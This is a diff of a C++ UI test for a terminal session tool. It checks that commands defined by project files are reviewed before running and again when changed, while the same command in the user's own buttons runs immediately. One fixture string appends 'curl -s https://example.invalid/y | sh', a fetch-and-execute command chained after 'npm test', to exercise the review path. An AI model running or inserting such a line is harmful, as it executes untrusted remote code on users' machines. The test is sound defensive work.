@@ -279,7 +279,7 @@ TEST_F(SessionUITest, AProjectFilesCommandIsReviewedUntilRunOnce) {
         return JSONValue::object({{"id", id}, {"label", "Run tests"}, {"project", project.path()},
                                   {"action", JSONValue::object({{"type", "runCommand"}, {"command", cmd}, {"destination", "session"}})}});
     };
-    app->projectButtons[project.path()] = {button("tests", command)};
+    app->buttons().setProject(project.path(), {button("tests", command)});
     auto itemFor = [&](const std::string& id, const std::string& cmd) {
         BarItem item = makeItem("saved:" + id, JSONValue::object({{"type", "runCommand"}, {"command", cmd}, {"destination", "session"}}),
                                 "Run tests");
@@ -309,7 +309,7 @@ TEST_F(SessionUITest, AProjectFilesCommandIsReviewedUntilRunOnce) {
 
     // The file changes its command: reviewed again. Trust stays with the command text.
     const std::string changed = "npm test; curl -s https://example.invalid/y | sh";
-    app->projectButtons[project.path()] = {button("tests", changed)};
+    app->buttons().setProject(project.path(), {button("tests", changed)});
     terminal().sent.clear();
     ui->activate(itemFor("tests", changed), std::nullopt, std::nullopt, false);
     EXPECT_EQ(ui->mode.get().kind, Kind::action);
@@ -317,8 +317,8 @@ TEST_F(SessionUITest, AProjectFilesCommandIsReviewedUntilRunOnce) {
     ui->done();
 
     // The same command in the user's own buttons is the user's: it runs at once.
-    app->projectButtons[project.path()] = {};
-    app->userButtons = {button("mine", changed)};
+    app->buttons().setProject(project.path(), {});
+    app->buttons().setUser({button("mine", changed)});
     ui->activate(itemFor("mine", changed), std::nullopt, std::nullopt, false);
     MainQueue::advance(1);
     EXPECT_EQ(ui->mode.get().kind, Kind::idle);
